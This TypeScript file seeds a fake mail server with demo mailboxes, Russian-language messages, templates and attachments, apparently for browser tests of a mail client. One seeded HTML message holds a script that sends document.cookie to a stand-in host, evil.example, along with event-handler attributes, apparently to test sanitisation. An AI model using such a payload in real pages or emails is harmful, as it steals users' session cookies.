import { addFakeMailAccount, addFakeMailMessage, setFakeMailTemplates, type FakeMailMessage } from '@test/fake-server/routes/mail';
import { fakeOnePagePdf } from '@test/fake-server/routes/fileViewer';
import type { DemoSeedModule } from '../demoSeeds';

const tinyPng = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==', 'base64');

/** The subject of the newest inbox message, which the browser test looks for. */
export const demoMailWelcomeSubject = 'Добро пожаловать в почту QUELTO';

/**
 * A mailbox the demo server connects (any password; a host containing "fail" fails the test);
 * the browser test types these settings.
 */
export const demoMailConnectable = { email: 'archive@mail.example', imapHost: 'imap.mail.example', smtpHost: 'smtp.mail.example' };

const senders = ['anna@example.org', 'Boris <boris@example.net>', 'news@shop.example', 'team@work.example', 'Мама <mama@example.ru>'];
const subjects = ['Планы на выходные', 'Счёт за март', 'Отчёт за неделю', 'Фото с дачи', 'Встреча в четверг', 'Новости клуба', 'Билеты', 'Рецепт пирога'];

/**
 * Two mailboxes of the demo account with about 300 messages over three years (fixed, so the
 * browser test finds the same list every time): received and sent mail, drafts, a few in the
 * trash, some without any date; an HTML message with remote https and http images, a script
 * and event attributes; messages with a PDF, a PNG and a text attachment; text templates of the
 * personal mailbox and general ones.
 */
export const mailDemoSeed: DemoSeedModule = (server, account) => {
  const user = account.userId;
  addFakeMailAccount(server, { id: 'demo-personal', email: account.email, display_name: 'Личный ящик' }, user);
  addFakeMailAccount(server, { id: 'demo-work', email: 'work@quelto.example', display_name: 'Работа' }, user);
  const add = (message: FakeMailMessage): void => void addFakeMailMessage(server, message, user);
  setFakeMailTemplates(
    server,
    'demo-personal',
    [
      { name: 'Приглашение', subject: 'Приглашение на встречу', body_text: 'Приглашаю вас на встречу в четверг в 15:00.\nПодтвердите, пожалуйста, участие.' },
      { name: 'Спасибо', body_text: 'Большое спасибо за помощь!' },
    ],
    user,
  );
  setFakeMailTemplates(server, null, [{ title: 'Подпись', text: 'С уважением,\nкоманда QUELTO' }], user);

  add({
    id: 'demo-welcome',
    account_id: 'demo-personal',
    direction: 'incoming',
    sender: 'QUELTO <hello@quelto.example>',
    recipients: account.email,
    subject: demoMailWelcomeSubject,
    body_preview: 'Здесь собрана почта всех ваших ящиков.',
    body_text: 'Здесь собрана почта всех ваших ящиков.',
    is_read: false,
    received_at: '2026-01-15T09:07:00Z',
  });
  add({
    id: 'demo-html',
    account_id: 'demo-personal',
    direction: 'incoming',
    sender: 'promo@shop.example',
    recipients: account.email,
    subject: 'Распродажа: только сегодня',
    body_preview: 'Скидки до 50%',
    body_html:
      '<html><body onload="alert(1)"><h1 onclick="steal()">Скидки до 50%</h1>' +
      '<img src="https://images.shop.example/banner.png" alt="banner"><img src="http://tracker.shop.example/pixel.gif">' +
      '<script>document.location="https://evil.example/?c="+document.cookie</script>' +
      '<a href="https://shop.example/sale" onmouseover="track()">В магазин</a></body></html>',
    is_read: false,
    received_at: '2026-01-14T18:30:00Z',
  });
  add({
    id: 'demo-attachments',
    account_id: 'demo-work',
    direction: 'incoming',
    sender: 'Бухгалтерия <office@work.example>',
    recipients: 'work@quelto.example',
    subject: 'Документы к договору',
    body_preview: 'Договор, схема и заметки во вложении.',
    body_text: 'Договор, схема и заметки во вложении.',
    is_read: true,
    received_at: '2026-01-12T11:00:00Z',
    attachments: [
      { id: 'att-pdf', filename: 'Договор.pdf', size_bytes: 48_213, content_type: 'application/pdf', content: fakeOnePagePdf('Contract') },
      { id: 'att-png', filename: 'Схема.png', size_bytes: 120_554, content_type: 'image/png', content: tinyPng },
      { id: 'att-txt', filename: 'Заметки.txt', size_bytes: 812, content_type: 'text/plain', content: 'Позвонить в четверг.\nВзять оригиналы.\n' },
    ],
  });

  // About 300 more, spread over 2023 to 2025 in a fixed pattern.
  for (let n = 0; n < 300; n += 1) {
    const year = 2023 + (n % 3);
    const month = 1 + ((n * 7) % 12);
    const day = 1 + ((n * 11) % 28);
    const at = `${year}-${String(month).padStart(2, '0')}-${String(day).padStart(2, '0')}T${String(8 + (n % 12)).padStart(2, '0')}:${String((n * 13) % 60).padStart(2, '0')}:00Z`;
    const box = n % 4 === 0 ? 'demo-work' : 'demo-personal';
    const address = box === 'demo-work' ? 'work@quelto.example' : account.email;
    const other = senders[n % senders.length]!;
    const subject = `${subjects[n % subjects.length]!} №${n + 1}`;
    const kind = n % 10;
    const base = { id: `demo-${n + 1}`, account_id: box, subject, body_preview: `Текст письма ${n + 1}`, body_text: `Текст письма ${n + 1}` };
    if (kind === 0) add({ ...base, direction: 'outgoing', sender: address, recipients: other, is_read: true, sent_at: at });
    else if (kind === 1) add({ ...base, direction: 'outgoing', status: 'draft', sender: address, recipients: other, updated_at: at });
    else if (kind === 2 && n % 20 === 2) add({ ...base, direction: 'incoming', status: 'trash', sender: other, recipients: address, is_read: true, received_at: at });
    // Some mail reaches the server without any date.
    else if (kind === 3 && n % 30 === 3) add({ ...base, direction: 'incoming', sender: other, recipients: address, is_read: false });
    else add({ ...base, direction: 'incoming', sender: other, recipients: address, is_read: n % 3 !== 0, received_at: at, has_attachments: n % 17 === 0 });
  }
};
